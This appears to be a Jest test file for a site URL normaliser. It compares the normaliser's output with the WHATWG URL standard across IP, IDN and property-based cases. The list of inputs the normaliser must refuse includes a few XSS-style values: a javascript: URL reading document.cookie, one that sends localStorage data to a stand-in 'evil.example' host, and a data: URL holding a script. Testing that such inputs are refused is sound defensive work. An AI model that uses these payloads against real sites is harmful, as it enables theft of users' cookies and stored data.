/** @jest-environment node */
import { URL as WhatwgUrl } from 'node:url';

import * as fc from 'fast-check';

import { normaliseSiteUrl } from '../site_url';

// Node's URL is the WHATWG parser, the oracle here. The global URL under the test preset is
// not (it writes no IDN host in punycode), nor is React Native's on a phone, which only
// matches patterns; the app's own parser leans on neither.
function withoutUrl<T>(run: () => T): T {
  const global = globalThis as { URL?: typeof URL };
  const saved = global.URL;
  delete global.URL;
  try {
    return run();
  } finally {
    global.URL = saved;
  }
}

it("the preset's URL is not the standard one", () => {
  const idn = 'https://B\u00fccher.Example/';
  expect(new URL(idn).href).not.toBe(new WhatwgUrl(idn).href);
});

describe('normaliseSiteUrl', () => {
  it.each([
    ['http://127.1:8080/', 'http://127.0.0.1:8080/'],
    ['http://0x7f.0.0.1/a', 'http://127.0.0.1/a/'],
    ['http://0177.1/', 'http://127.0.0.1/'],
    ['HTTP://EXAMPLE.COM:80', 'http://example.com/'],
    ['https://Example.com:443/Brenox', 'https://example.com/Brenox/'],
    ['https://example.com:8443/', 'https://example.com:8443/'],
    ['https://B\u00fccher.Example/', 'https://xn--bcher-kva.example/'],
    ['http://\u4f8b\u3048.\u30c6\u30b9\u30c8/', 'http://xn--r8jz45g.xn--zckzah/'],
    ['http://ex%41mple.com/', 'http://example.com/'],
    ['http://[0:0::1]:8080/', 'http://[::1]:8080/'],
    ['http://[2001:DB8:0:0:1:0:0:1]/', 'http://[2001:db8::1:0:0:1]/'],
    ['http://[::ffff:127.0.0.1]/', 'http://[::ffff:7f00:1]/'],
    ['  http://example.com/a/../b/./c  ', 'http://example.com/b/c/'],
    ['http:\\\\example.com\\a\\', 'http://example.com/a/'],
    ['http:example.com', 'http://example.com/'],
    ['http://example.com/a b/\u00fc/', 'http://example.com/a%20b/%C3%BC/'],
    ['http://exa\tmple.com/', 'http://example.com/'],
  ])('%j is %j, as the URL standard has it', (input, expected) => {
    expect(withoutUrl(() => normaliseSiteUrl(input))).toBe(expected);
    const standard = new WhatwgUrl(input).href;
    expect(expected).toBe(standard.endsWith('/') ? standard : `${standard}/`);
  });

  it.each([
    'javascript:alert(document.cookie)//',
    'JavaScript:fetch("//evil.example/"+localStorage.key)//',
    'data:text/html,<script>alert(1)</script>',
    'file:///etc/',
    'ftp://example.com/',
    'about:blank',
    '',
    'null',
    'example.com/',
    '//example.com/',
    'http://',
    'http://:80/',
    'http://exa mple.com/',
    'http://example.com:99999/',
    'http://example.com:8o/',
    'http://256.0.0.1/',
    'http://1.2.3.4.5/',
    'http://[::1/',
    'http://[1:2:3:4:5:6:7:8:9]/',
    'http://user:secret@example.com/',
    'http://example.com/?q=1',
    'http://example.com/#top',
  ])('refuses %j', (input) => {
    expect(withoutUrl(() => normaliseSiteUrl(input))).toBeNull();
  });
});

describe('IDN hosts', () => {
  it.each([
    ['a soft hyphen', 'http://ex\u00adample.com/'],
    ['a zero-width joiner', 'http://a\u200db.com/'],
    ['a zero-width non-joiner', 'http://a\u200cb.com/'],
    ['a variation selector', 'http://a\ufe0fb.com/'],
    ['a right-to-left mark', 'http://a\u200fb.com/'],
    ['a one dot leader, which would split the label', 'http://a\u2024b.com/'],
    ['a digit with a full stop', 'http://\u2488x.com/'],
    ['a fullwidth solidus', 'http://a\uff0fb.com/'],
    ['an ideographic space', 'http://a\u3000b.com/'],
    ['a label that starts with a combining mark', 'http://\u0300a.com/'],
    ['an "xn--" label that is no punycode', 'http://xn--a.com/'],
    ['an "xn--" label that decodes to ASCII', 'http://xn--abc-.com/'],
    ['an "xn--" label that is not in mapped form', 'http://xn--ss-1ba.com/'],
    ['a lone surrogate in the host', 'http://a\ud800.com/'],
    ['a right-to-left label', 'http://\u05d0\u05d1.com/'],
  ])('refuses %s', (_name, input) => {
    expect(withoutUrl(() => normaliseSiteUrl(input))).toBeNull();
  });

  it.each([
    ['a capital sharp s, which folds to "ss"', 'http://\u1e9ecom/'],
    ['a small sharp s, kept', 'http://stra\u00dfe.de/'],
    ['a capital sigma, never a final one', 'http://\u0391\u03a3.com/'],
    ['a final sigma, kept', 'http://\u03b1\u03c2.com/'],
    ['fullwidth letters, mapped to ASCII', 'http://\uff21\uff22\uff23.com/'],
    ['an ideographic full stop between labels', 'http://\u4f8b\u3002com/'],
    ['a ligature', 'http://\ufb01.com/'],
    ['a capital I with a dot', 'http://\u0130.com/'],
    ['a precomposed and a decomposed ring', 'http://A\u030a.com/'],
    ['an emoji', 'http://\u{1f4a9}.com/'],
    ['a valid "xn--" label in upper case', 'http://XN--NXASMQ6B.com/'],
  ])('maps %s as a browser does', (_name, input) => {
    const standard = new WhatwgUrl(input).href;
    expect(withoutUrl(() => normaliseSiteUrl(input))).toBe(standard);
  });
});

describe('whatever it is given', () => {
  // Built at run time: the test transform would compile a literal against its own tables.
  const unassigned = new RegExp('\\p{Cn}', 'u');
  // Pieces that a URL parser treats specially.
  const specials = [
    '\ud800',
    '\udfff',
    '\u0000',
    '\t',
    '\n',
    ' ',
    '%',
    '%2e',
    '%zz',
    '%ed%a0%80',
    '%c3%bc',
    '.',
    '..',
    '/',
    '\\',
    ':',
    '@',
    '?',
    '#',
    '[',
    ']',
    '::1',
    '0x7f',
    '\u00ad',
    '\u200d',
    '\ufe0f',
    '\u1e9e',
    '\u00df',
    '\u2024',
    '\u3002',
    '\uff0e',
    '\u0300',
    '\u03a3',
    '\u03c2',
    '\u0130',
    '\uff21',
    'xn--',
    'xn--a',
    'xn--zca',
    'xn--ls8h',
    '\u{1f4a9}',
    '\u00fc',
    'A',
    '\u05d0',
    '\u13a0',
    '\u1f88',
    '\ufffd',
    '\u2488',
    '\u00a0',
    'e\u0301',
    '\ufb01',
  ];
  // Any code point outside ASCII; a host made of them is compared with the URL standard's
  // answer. (Every assigned one was compared once on its own; this mixes them.)
  const settled = fc
    .integer({ min: 0x80, max: 0x10ffff })
    .map((code) => String.fromCodePoint(code >= 0xd800 && code <= 0xdfff ? code + 0x800 : code));
  const hostLabel = fc
    .array(fc.oneof(fc.constantFrom(...specials), fc.constantFrom('a', 'b', '1', '-'), settled), {
      minLength: 1,
      maxLength: 5,
    })
    .map((parts) => parts.join(''));
  const anyText = fc.string({ unit: 'binary', maxLength: 4 });
  const path = fc
    .array(fc.oneof(fc.constantFrom(...specials), anyText), { maxLength: 6 })
    .map((parts) => parts.join(''));
  const url = fc
    .tuple(
      fc.constantFrom('http://', 'HTTPS://', 'http:', 'https:\\\\', ' http://'),
      fc.array(hostLabel, { minLength: 1, maxLength: 3 }).map((labels) => labels.join('.')),
      fc.constantFrom('', ':80', ':8080', ':', ':99999'),
      fc.constantFrom('/', '\\', '?', '#', ''),
      path,
    )
    .map(([scheme, host, port, start, rest]) => scheme + host + port + (start ? start + rest : ''));

  it('never throws, and what it accepts reads back as itself and as the URL standard has it', () => {
    withoutUrl(() =>
      fc.assert(
        fc.property(url, (input) => {
          const normalised = normaliseSiteUrl(input);
          if (normalised === null) return;
          // Refused by the parser where the engine knows them to be unassigned; not otherwise.
          if (unassigned.test(input)) return;
          expect(normaliseSiteUrl(normalised)).toBe(normalised);
          const standard = new WhatwgUrl(input).href;
          expect(normalised).toBe(standard.endsWith('/') ? standard : `${standard}/`);
        }),
        { numRuns: 20000 },
      ),
    );
  });

  it('never throws on any text at all, and what it accepts reads back as itself', () => {
    const anyUrl = fc
      .tuple(
        fc.constantFrom('http://', 'https://', 'http:\\\\', ''),
        fc.array(fc.oneof(fc.constantFrom(...specials), fc.string({ unit: 'binary' })), {
          maxLength: 8,
        }),
      )
      .map(([scheme, rest]) => scheme + rest.join(''));
    withoutUrl(() =>
      fc.assert(
        fc.property(anyUrl, (input) => {
          const normalised = normaliseSiteUrl(input);
          if (normalised !== null) expect(normaliseSiteUrl(normalised)).toBe(normalised);
        }),
        { numRuns: 20000 },
      ),
    );
  });
});
